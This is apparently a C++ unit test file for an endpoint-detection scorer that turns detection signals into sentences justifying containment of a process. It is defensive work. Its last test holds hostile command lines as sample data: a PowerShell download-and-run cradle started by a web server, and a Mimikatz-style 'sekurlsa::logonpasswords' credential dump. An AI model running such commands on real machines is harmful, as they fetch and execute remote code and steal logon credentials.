/*
 * Checks how containment_reason turns a folded assessment into the sentence that justifies
 * containing a program, where an empty string means that it is not contained. Most tests name
 * signal kinds and points by hand and pass them through assessment_of to fold_assessment; the last
 * one starts from process views and lets testing::judge find the signals. Together they fix which
 * pairs of kinds give which sentence, which kinds forbid containment, and when the system tool or
 * hostile level sentence is used instead.
 */
#include <gtest/gtest.h>

#include "score/scorer_support.h"

namespace brevant {
namespace {

// An assessment of signals given as (id, points), folded as the scorer folds them.
Assessment assessment_of(std::vector<std::pair<std::string, int64_t>> kinds,
                         const std::string& category = "") {
  // Without a category, the signals get c0, c1, c2 and so on, one apiece, so they count as
  // separate kinds of evidence and the names can turn up in the hostile level sentence. With a
  // category given, they all share it.
  std::vector<Signal> signals;
  int n = 0;
  for (auto& [id, points] : kinds) {
    signals.push_back(
        Signal{id, points, category.empty() ? "c" + std::to_string(n++) : category, "e"});
  }
  return fold_assessment(std::move(signals));
}

TEST(ContainmentReason, RulesInOrder) {
  struct Case {
    std::vector<std::pair<std::string, int64_t>> kinds;
    std::string reason;
  };
  // The order of signals within a row does not matter: the second row puts discovery_command
  // before shell_from_web_server and still gets its sentence. The order of the rules does matter,
  // as the later row with three kinds shows: it satisfies both web server rules, and the first one
  // answers.
  const Case cases[] = {
      {{{"shell_from_web_server", 3}, {"risky_command_line", 3}},
       "a web server started a shell with a download-and-run or reverse-shell command"},
      {{{"discovery_command", 2}, {"shell_from_web_server", 3}},
       "a web server started a shell that is exploring the machine"},
      {{{"shell_from_web_server", 3}, {"agent_command_stream", 3}},
       "a web server is running a stream of commands at machine pace"},
      {{{"script_from_document", 3}, {"agent_command_stream", 3}},
       "a document or mail program is running a stream of commands at machine pace"},
      {{{"script_from_document", 3}, {"risky_command_line", 3}},
       "a document, mail or browser program started a script with a download-and-run command"},
      {{{"risky_command_line", 3}, {"script_from_shortcut", 3}},
       "a shortcut or pasted command started a download-and-run script"},
      {{{"program_from_attachment", 3}, {"fresh_file", 2}},
       "a program that just arrived was started from a mail or archive program"},
      {{{"runs_from_temp", 3}, {"advisory_indicator", 5}},
       "a program in a temporary folder connected to an address listed in FBI FLASH-20261113-001"},
      {{{"unsigned_program", 2}, {"advisory_indicator", 3}},
       "an unsigned program connected to an address listed in FBI FLASH-20261113-001"},
      {{{"runs_from_temp", 3}, {"fleet_indicator", 3}},
       "a program in a temporary folder connected to an address another of your machines was "
       "attacked through"},
      {{{"unsigned_program", 2}, {"fleet_indicator", 3}},
       "an unsigned program connected to an address another of your machines was attacked through"},
      {{{"shell_from_web_server", 3}, {"learned_attack_shape", 2}},
       "a service that was just used for an attack started a command it does not normally run"},
      {{{"credential_theft_tool", 6}}, "a credential theft command is running"},
      {{{"remote_session_shell", 3}, {"directory_recon", 2}},
       "a remote session is mapping the domain"},
      // The first row that applies wins.
      {{{"shell_from_web_server", 3}, {"discovery_command", 2}, {"risky_command_line", 3}},
       "a web server started a shell with a download-and-run or reverse-shell command"},
      // Half a rule is not enough; a negative or missing kind is not positive.
      {{{"shell_from_web_server", 3}}, ""},
      {{{"remote_session_shell", 3}, {"directory_recon", -1}}, ""},
      {{}, ""},
  };
  for (const Case& c : cases) {
    // One shared category for the whole row keeps the number of categories the same throughout the
    // table, so rows differ just in kinds and points.
    EXPECT_EQ(containment_reason(assessment_of(c.kinds, "lineage")), c.reason) << c.reason;
  }
}

TEST(ContainmentReason, WhatRulesContainmentOut) {
  // An installed program is never contained, whatever else it shows (even a policy-lowered entry).
  EXPECT_EQ(
      containment_reason(assessment_of({{"credential_theft_tool", 9}, {"installed_program", -3}})),
      "");
  // At zero points the signal still forbids containment, so its presence is what counts. That
  // differs from the kinds in the loop below, which stop forbidding it once their points are
  // negative.
  EXPECT_EQ(
      containment_reason(assessment_of({{"credential_theft_tool", 9}, {"installed_program", 0}})),
      "");
  for (const char* kind :
       {"antivirus_detection", "inbound_advisory_indicator", "remote_access_burst",
        "inbound_tor_exit", "inbound_from_suspect_peer", "kerberoast_pattern", "dcsync_pattern",
        "logon_failure_burst", "audit_log_cleared", "privileged_group_change"}) {
    // The credential theft signal is enough for a sentence when it stands alone, so an empty
    // answer here must come from the added kind.
    EXPECT_EQ(containment_reason(assessment_of({{"credential_theft_tool", 6}, {kind, 5}})), "")
        << kind;
    // ... but only while it counts.
    EXPECT_EQ(containment_reason(assessment_of({{"credential_theft_tool", 6}, {kind, -1}})),
              "a credential theft command is running")
        << kind;
  }
}

TEST(ContainmentReason, SystemToolMisuse) {
  // The signal's own points decide first: 4 alone give nothing and 5 alone give this sentence. In
  // the mixed case with 4, the points add up to 4 - 5 + 4 = 3, and the credential theft rule
  // answers.
  const std::string tool = "a Windows system tool is being used the way a malware loader uses one";
  // 4 points alone: WATCH, falls through to the rules (none apply).
  EXPECT_EQ(containment_reason(assessment_of({{"system_tool_misuse", 4}})), "");
  // 5 points: SUSPECT, the tool sentence even where a rule would apply.
  EXPECT_EQ(
      containment_reason(assessment_of({{"system_tool_misuse", 5}, {"credential_theft_tool", 6}})),
      tool);
  EXPECT_EQ(containment_reason(assessment_of({{"system_tool_misuse", 5}})), tool);
  // 4 points with a rule at WATCH: the rule; 3 points never give the tool sentence.
  EXPECT_EQ(containment_reason(assessment_of(
                {{"system_tool_misuse", 4}, {"owner_trusted", -5}, {"credential_theft_tool", 4}})),
            "a credential theft command is running");
  // The total is 3 + 2 + 3 = 8 over three categories, yet the tool signal itself has just 3
  // points. No pair of kinds here matches a rule, so the hostile level sentence is what remains.
  EXPECT_EQ(containment_reason(assessment_of(
                {{"system_tool_misuse", 3}, {"unsigned_program", 2}, {"beaconing", 3}})),
            "it reached the hostile level on c0, c1, c2");
}

TEST(ContainmentReason, HostileLevel) {
  // The points add up to 3 + 1 + 1 + 2 = 7. Two signals share the category pattern, which the
  // sentence names once, and the categories come out in alphabetical order although pattern stands
  // first here.
  std::vector<Signal> signals = {{"beaconing", 3, "pattern", "e"},
                                 {"unusual_port", 1, "destinations", "e"},
                                 {"user_writable_path", 1, "identity", "e"},
                                 {"fan_out", 2, "pattern", "e"}};
  EXPECT_EQ(containment_reason(fold_assessment(signals)),
            "it reached the hostile level on destinations, identity, pattern");
  // This brings the total to 7 - 2 = 5. None of these kinds belongs to a rule, so below the
  // hostile level there is no sentence to give.
  signals.push_back({"known_baseline", -2, "trust", "e"});  // SUSPECT now
  EXPECT_EQ(containment_reason(fold_assessment(signals)), "");
}

// The ids in the tests above are typed by hand. This one also depends on the scorer deriving
// matching signals from names, paths and command lines, so it fails if the two sides drift apart.
TEST(ContainmentReason, OfScoredViews) {
  // A web shell running a download: contained by the first rule; the same command from an
  // installed program is never contained.
  ProcessView shell{
      .name = "powershell.exe",
      .parent_name = "w3wp.exe",
      .system = "windows",
      .cmdline = "powershell IEX (New-Object Net.WebClient).DownloadString('http://x')"};
  EXPECT_EQ(containment_reason(testing::judge(shell)),
            "a web server started a shell with a download-and-run or reverse-shell command");
  ProcessView dumper{.name = "tool.exe",
                     .path = "C:\\Program Files\\Tool\\tool.exe",
                     .system = "windows",
                     .cmdline = "tool.exe sekurlsa::logonpasswords"};
  EXPECT_EQ(containment_reason(testing::judge(dumper)), "");
  // Nothing but the folder changes, so the command line that was spared under Program Files is now
  // contained because of its path alone.
  dumper.path = "C:\\Tools\\tool.exe";
  EXPECT_EQ(containment_reason(testing::judge(dumper)), "a credential theft command is running");
}

}  // namespace
}  // namespace brevant
